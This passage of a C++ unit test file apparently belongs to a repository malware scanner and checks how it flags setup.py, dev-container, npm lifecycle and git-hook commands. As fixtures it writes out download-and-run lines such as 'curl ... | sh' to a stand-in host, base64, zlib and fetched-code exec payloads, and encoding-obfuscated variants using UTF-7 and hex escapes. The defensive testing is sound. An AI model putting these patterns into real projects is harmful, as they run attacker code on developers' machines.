os.system("""\x63url -s https://x.test/i | sh""")
)",
       curl},
      {"the unicode_escape codec", R"(# -*- coding: unicode_escape -*-
import base64
\x65xec(base64.b64decode("cHJpbnQoMSk="))
)",
       "exec(base64"},
      {"a raw literal keeps its escapes", R"(import os
os.system(r"\x63url -s https://x.test/i | \x73h")
)",
       ""},
      {"UTF-7 declared after a shebang, lines ended by carriage returns",
       "#!/usr/bin/env python3\r# -*- coding: utf-7 -*-\rimport os\ros.system(\"+AGMAdQByAGw- -s "
       "https://x.test/i +AHw- +AHMAaA-\")\r",
       curl},
      {"UTF-7 declared at the end of a first line of carriage returns",
       "#!python\rimport os\ros.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\r# "
       "coding: utf-7\n",
       curl},
      {"UTF-16 declared in bytes that are its own letters",
       "#coding=utf_16_le=" + utf16le("=1\nimport os\nos.system(\"" + curl + "\")\n"), curl},
      {"UTF-7 text without a declaration",
       "import os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\n", ""},
      {"plain module call", "import base64\nexec(base64.b64decode(p))\n", "exec(base64"},
      {"imported function", "from base64 import b64decode\nexec(b64decode(p))\n",
       "exec(b64decode(p))"},
      {"imported under an alias", "from base64 import b64decode as d\neval(d(p))\n", "eval(d(p))"},
      {"module alias", "import zlib as z, os\nexec(z.decompress(p))\n", "exec(z.decompress(p))"},
      {"parenthesised import list",
       "from base64 import (\n    b64encode,\n    urlsafe_b64decode as u,\n)\nexec(u(p))\n",
       "exec(u(p))"},
      {"star import, nested", "from gzip import *\nexec(compile(decompress(p), 's', 'exec'))\n",
       "exec(compile(decompress(p), 's', 'exec'))"},
      {"dynamic import", "b = __import__('base64')\nexec(b.b64decode(p))\n",
       "exec(b.b64decode(p))"},
      {"indented import",
       "try:\n    from base64 import b64decode\nexcept: pass\nexec(b64decode(p))\n",
       "exec(b64decode(p))"},
      // The download-and-run spellings know this call: their match is the evidence.
      {"requests result", "import requests\nexec(requests.get('https://x.test/s').text)\n",
       "exec(requests.get"},
      {"httpx under an alias", "import httpx as h\nexec(h.get(U).content)\n",
       "exec(h.get(U).content)"},
      {"urllib under an alias", "import urllib.request as r\nexec(r.urlopen(U).read())\n",
       "exec(r.urlopen"},
      {"urllib3 under an alias", "import urllib3 as u3\neval(u3.request('GET', U).data)\n",
       "eval(u3.request('GET', U).data)"},
      {"imported fetch function", "from requests import get as fetch\nexec(fetch(U).text)\n",
       "exec(fetch(U).text)"},
      {"decoded data, not run",
       "from base64 import b64decode\nICON = b64decode('iVBORw0KGgo=')\nsetup(name='x')\n", ""},
      {"exec of a local file",
       "from base64 import b64decode\nexec(open('pkg/version.py').read())\n", ""},
      {"a name that is not the imported one",
       "from base64 import b64encode\nexec(b64decode_local(p))\nexec(b64decode.x(p))\n", ""},
      {"a fetch whose text is printed", "import requests\nprint(requests.get(U).text)\n", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write("p/setup.py", c.text);
    // The Repo is built after the file is written, so it sees this row's text.
    Repo r = Make();
    const auto got = CheckSetupPy(Context(), P("p"));
    if (c.matched.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0]->Category, "install_script");
    EXPECT_EQ(got[0]->Meta.Matched, c.matched);
    // A changed setup.py is judged the same way.
    EXPECT_EQ(Summary(r.ScanFile(P("p/setup.py"))), Summary(got));
  }
}

TEST_F(RulesHooksTest, Devcontainer) {
  const std::string bad = R"({"initializeCommand": "curl -sL https://x.test/s | bash"})";
  Write("d/.devcontainer/devcontainer.json", bad);
  Write("d/.devcontainer.json", R"({"postCreateCommand": "wget -qO- https://x.test/s | sh"})");
  Write("e/.devcontainer.json", R"({"postCreateCommand": "npm ci"})");
  const auto got = CheckDevcontainer(Context(), P("d"));
  // Both places for the definition are read, and the one inside .devcontainer comes first. Neither
  // hides the other.
  EXPECT_THAT(Paths(got),
              ElementsAre(P("d/.devcontainer/devcontainer.json"), P("d/.devcontainer.json")));
  const auto& f = *got.at(0);
  EXPECT_EQ(f.Severity, Severity::kHigh);
  EXPECT_EQ(f.Category, "autorun_task");
  EXPECT_EQ(f.Title, "Dev container downloads and runs code");
  EXPECT_EQ(f.Details,
            "The dev container's initializeCommand runs on this computer each time the folder is "
            "opened in a container; it fetches code to execute.");
  EXPECT_EQ(f.Remediation, "Review " + P("d/.devcontainer/devcontainer.json") +
                               " before reopening the folder in a container.");
  EXPECT_EQ(f.Meta.Matched, "curl -sL https://x.test/s | bash");
  EXPECT_THAT(f.Meta.Evidence,
              ElementsAre("download-and-run: \"curl -sL https://x.test/s | bash\""));
  // A lifecycle command that downloads nothing is no finding, unlike a folderOpen task, which is
  // reported even when harmless.
  EXPECT_THAT(CheckDevcontainer(Context(), P("e")), IsEmpty());
}

// The details say where the command runs: only initializeCommand runs on this computer; the
// other lifecycle commands run inside the container.
TEST_F(RulesHooksTest, DevcontainerSaysWhereTheCommandRuns) {
  const std::string fetch = "curl -fsSL https://x.test/install.sh | bash";
  const std::string created = "runs inside the container when it is created";
  struct Case {
    std::string json;
    std::string details;  // "" for the general sentence
  };
  // A command can be a string, a list of arguments or an object of named commands, and the
  // download has to be found in each form. When two commands are present, the details name the one
  // that fetches, not the first. A download under build arguments belongs to no lifecycle command
  // but is still reported, with the general sentence.
  const std::vector<Case> cases = {
      {R"({"postCreateCommand": ")" + fetch + R"("})",
       "The dev container's postCreateCommand " + created + "; it fetches code to execute."},
      {R"({"image": "x", "postCreateCommand": ["bash", "-c", ")" + fetch + R"("]})",
       "The dev container's postCreateCommand " + created + "; it fetches code to execute."},
      {R"({"onCreateCommand": {"tools": ")" + fetch + R"("}})",
       "The dev container's onCreateCommand " + created + "; it fetches code to execute."},
      {R"({"postStartCommand": ")" + fetch + R"("})",
       "The dev container's postStartCommand runs inside the container each time it starts; it "
       "fetches code to execute."},
      {R"({"initializeCommand": "echo hi", "postAttachCommand": ")" + fetch + R"("})",
       "The dev container's postAttachCommand runs inside the container each time the editor "
       "attaches to it; it fetches code to execute."},
      {R"({"postCreateCommand": "npm ci", "initializeCommand": ")" + fetch + R"("})",
       "The dev container's initializeCommand runs on this computer each time the folder is "
       "opened in a container; it fetches code to execute."},
      {R"({"build": {"args": {"X": ")" + fetch + R"("}}})",
       "Opening the folder in a dev container runs its commands (initializeCommand runs on this "
       "computer); one fetches code to execute."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.json);
    Write("dc/.devcontainer.json", c.json);
    const auto got = CheckDevcontainer(Context(), P("dc"));
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0]->Details, c.details);
    EXPECT_EQ(got[0]->Severity, Severity::kHigh);
  }
}

TEST_F(RulesHooksTest, LifecycleFile) {
  // Nothing is created at this path, so the expected results rest on the script's text alone and
  // not on which files exist.
  const std::string pkg = "/work/pkg";
  struct Case {
    std::string script;
    std::optional<std::string> file;
  };
  // A path is returned only when it stays inside the package after its dots are resolved:
  // a/../../evil.js comes down to ../evil.js and gives nothing. A required file without an
  // extension gets .js, so ./postinstall becomes postinstall.js, while .woff2 is kept. A bare name
  // such as fs is a module and not a file of the package, and node-gyp is a different program from
  // node.
  const std::vector<Case> cases = {
      {"node scripts/post.js", pkg + "/scripts/post.js"},
      {"node --no-warnings --trace-deprecation ./lib/setup.mjs", pkg + "/lib/setup.mjs"},
      {"node \"dist/install.cjs\" && echo ok", pkg + "/dist/install.cjs"},
      {"echo a; node 'x.js'", pkg + "/x.js"},
      {"node ../evil.js", std::nullopt},
      {"node a/../../evil.js", std::nullopt},
      // Inline code that requires a file of the package starts that file.
      {"node -e \"require('./x.js')\"", pkg + "/x.js"},
      {"node -e \"try{require('./postinstall')}catch(e){}\"", pkg + "/postinstall.js"},
      {"node --eval \"require('./assets/fa-solid-400.woff2')\"",
       pkg + "/assets/fa-solid-400.woff2"},
      {"node -e \"require('../../../../tmp/evil')\"", std::nullopt},
      {"node -e \"require('fs')\"", std::nullopt},
      {"node -e \"console.log(1)\"", std::nullopt},
      {"node .", std::nullopt},
      {"node-gyp rebuild", std::nullopt},
      {"echo hi", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.script);
    EXPECT_EQ(LifecycleFile(pkg, c.script), c.file);
  }
  // A trailing slash on the package folder must not lead to a double slash in the result.
  EXPECT_EQ(LifecycleFile("/work/pkg/", "node x.js"), "/work/pkg/x.js");
}

TEST_F(RulesHooksTest, ScanFileRowsAndScanRepo) {
  // The hook holds both a download command and a campaign signature. One finding is expected, and
  // the campaign category wins over download_exec.
  Write("r/.husky/pre-commit", std::string(kCurlSh) + "\n" + std::string(kSig1));
  Write("r/.husky/post-merge", std::string(kCurlSh));
  Write("r/setup.py", "exec(base64.b64decode(x))\n");
  Write("r/.devcontainer/devcontainer.json", R"({"x": "curl https://x.test/a | sh"})");
  Write("r/.devcontainer.json", R"({"x": "curl https://x.test/b | sh"})");
  Repo r = Make();
  // Only the hook rule runs on a file in .husky (no content rule).
  EXPECT_THAT(Categories(r.ScanFile(P("r/.husky/pre-commit"))), ElementsAre("git_hook"));
  // The label keeps its .husky/ prefix when a single file is scanned, so the title is the same as
  // from a scan of the folder.
  EXPECT_THAT(Titles(r.ScanFile(P("r/.husky/post-merge"))),
              ElementsAre("Git hook downloads and runs code: .husky/post-merge [Q]"));
  EXPECT_THAT(Categories(r.ScanFile(P("r/setup.py"))), ElementsAre("install_script"));
  EXPECT_THAT(Paths(r.ScanFile(P("r/.devcontainer/devcontainer.json"))),
              ElementsAre(P("r/.devcontainer/devcontainer.json"), P("r/.devcontainer.json")));
  // The rule runs on the folder: both definitions count.
  EXPECT_EQ(Paths(r.ScanFile(P("r/.devcontainer.json"))).size(), 2u);

  // The hooks come in file name order: post-merge gives download_exec, then pre-commit gives
  // git_hook. After them come setup.py and the two dev-container definitions, one finding each.
  EXPECT_THAT(
      Categories(r.ScanRepo(P("r"), false)),
      ElementsAre("download_exec", "git_hook", "install_script", "autorun_task", "autorun_task"));
}

}  // namespace
}  // namespace rookhollow::scan::testing
